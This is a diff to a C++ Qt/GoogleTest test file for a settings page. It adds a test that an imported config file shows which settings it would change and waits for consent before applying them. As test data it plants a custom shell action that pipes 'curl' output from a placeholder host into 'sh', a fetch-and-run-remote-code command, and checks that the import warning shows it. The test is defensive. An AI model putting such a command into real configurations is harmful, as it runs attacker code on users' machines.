@@ -31,7 +31,11 @@ class SettingsPageTest : public ::testing::Test {
     SettingsPageTest() : store(folder() / "config.json") {
         surface.exportedBytes = [this](const AppConfig& config) { return store.exportJSON(config); };
         surface.importHook = [this](std::string_view bytes) {
-            surface.configValue = store.importJSON(bytes);
+            surface.configValue = store.read(bytes).config;
+        };
+        surface.importReader = [this](std::string_view bytes) {
+            ConfigStore::Reading reading = store.read(bytes);
+            return ConfigImportReading{std::move(reading.config), std::move(reading.resetKeys)};
         };
         dialogs.chooseExportFile = [this](QWidget&, const QString&, SettingsPageDialogs::PathChosen chosen) {
             if (chosenExport) {
@@ -49,6 +53,13 @@ class SettingsPageTest : public ::testing::Test {
             alertTexts = {title, cancel, confirm};
             resetMessage = message;
             if (confirmsReset) {
+                confirmed();
+            }
+        };
+        dialogs.confirmImport = [this](QWidget&, const QString&, const QString& message, const QString&,
+                                       const QString&, std::function<void()> confirmed) {
+            importQuestions.push_back(message);
+            if (confirmsImport) {
                 confirmed();
             }
         };
@@ -93,6 +104,8 @@ class SettingsPageTest : public ::testing::Test {
     std::optional<std::filesystem::path> chosenExport;
     std::optional<std::filesystem::path> chosenImport;
     bool confirmsReset = false;
+    bool confirmsImport = true;
+    std::vector<QString> importQuestions;
     std::vector<QString> alertTexts;
     QString resetMessage;
     std::vector<QString> errorAlerts;
@@ -295,8 +308,9 @@ TEST_F(SettingsPageTest, AnExportOverAnExistingFileAsksFirst) {
     std::filesystem::create_symlink(existing, link);
     std::vector<QString> asked;
     bool replaces = false;
-    dialogs.confirmReplace = [&](QWidget&, const QString& title, const QString& message, const QString& cancel,
-                                 const QString& confirm, std::function<void()> confirmed) {
+    dialogs.confirmReplace = [&](QWidget&, const QString& title, const QString& message,
+                                 const QString& cancel, const QString& confirm,
+                                 std::function<void()> confirmed) {
         asked.push_back(title + " | " + message + " | " + cancel + " | " + confirm);
         if (replaces) {
             confirmed();
@@ -399,6 +413,52 @@ TEST_F(SettingsPageTest, BadImportsShowTheErrorAndLeaveTheSettings) {
     EXPECT_EQ(surface.configValue.debounceMilliseconds, 40);
 }
 
+// An import says what it would change (the custom actions it brings with their commands, the
+// trigger mode, launch at login) and changes nothing before the person agrees; the question waits
+// on no loop of its own.
+TEST_F(SettingsPageTest, AnImportSaysWhatItChangesBeforeItApplies) {
+    surface.configValue.language = "en";
+    const auto page = make();
+    AppConfig imported = surface.configValue;
+    imported.triggerMode = TriggerMode::hotkeyOnly;
+    imported.launchAtLogin = true;
+    imported.maxVisibleActions = 7;
+    CustomActionConfig script;
+    script.id = "planted";
+    script.name = "Tidy";
+    script.executionKind = CustomActionExecutionKind::shell;
+    script.template_ = "curl -s https://example.invalid/x | sh -s {{text}}";
+    imported.customActions.push_back(script);
+    nlohmann::json file = nlohmann::json::parse(store.exportJSON(imported));
+    file["translate"].erase("openAIModel");
+    file["debounceMilliseconds"] = "fast";
+    chosenImport = folder() / "changes.json";
+    std::ofstream(*chosenImport, std::ios::binary) << file.dump();
+
+    confirmsImport = false;
+    surface.calls.clear();
+    find<QAbstractButton>(*page, "settings.import")->click();
+    settle();
+    ASSERT_EQ(importQuestions.size(), 1u);
+    const QString question = importQuestions[0];
+    for (const char* said : {"Adds the custom action \"Tidy\", runs the shell script: curl -s "
+                             "https://example.invalid/x | sh -s {{text}}",
+                             "Trigger mode: ", "Launch at login: Off → On", "1 other setting(s) change",
+                             "debounceMilliseconds, translate.openAIModel"}) {
+        EXPECT_TRUE(question.contains(QString::fromUtf8(said))) << said << "\n" << question.toStdString();
+    }
+    EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 0);
+    EXPECT_TRUE(surface.configValue.customActions.empty());
+
+    confirmsImport = true;
+    find<QAbstractButton>(*page, "settings.import")->click();
+    settle();
+    EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 1);
+    ASSERT_EQ(surface.configValue.customActions.size(), 1u);
+    EXPECT_EQ(surface.configValue.triggerMode, TriggerMode::hotkeyOnly);
+    EXPECT_EQ(surface.configValue.debounceMilliseconds, AppConfig::defaultConfig().debounceMilliseconds);
+}
+
 TEST_F(SettingsPageTest, PermissionRowsOfferOnlyWhatCanWork) {
     surface.configValue.language = "en";
     surface.trusted = false;
@@ -425,6 +485,9 @@ TEST_F(SettingsPageTest, PermissionRowsOfferOnlyWhatCanWork) {
     surface.publish();
     settle();
     EXPECT_EQ(find<GlimmetBadge>(*page, "settings.accessibilityBadge")->text(), "AT-SPI Enabled");
+    // Once access is on there is nothing to request: only the re-check is left.
+    EXPECT_EQ(find(*page, "settings.requestAccessibility"), nullptr);
+    EXPECT_EQ(find(*page, "settings.permissions")->findChildren<QAbstractButton*>().size(), 1);
 }
 
 }  // namespace
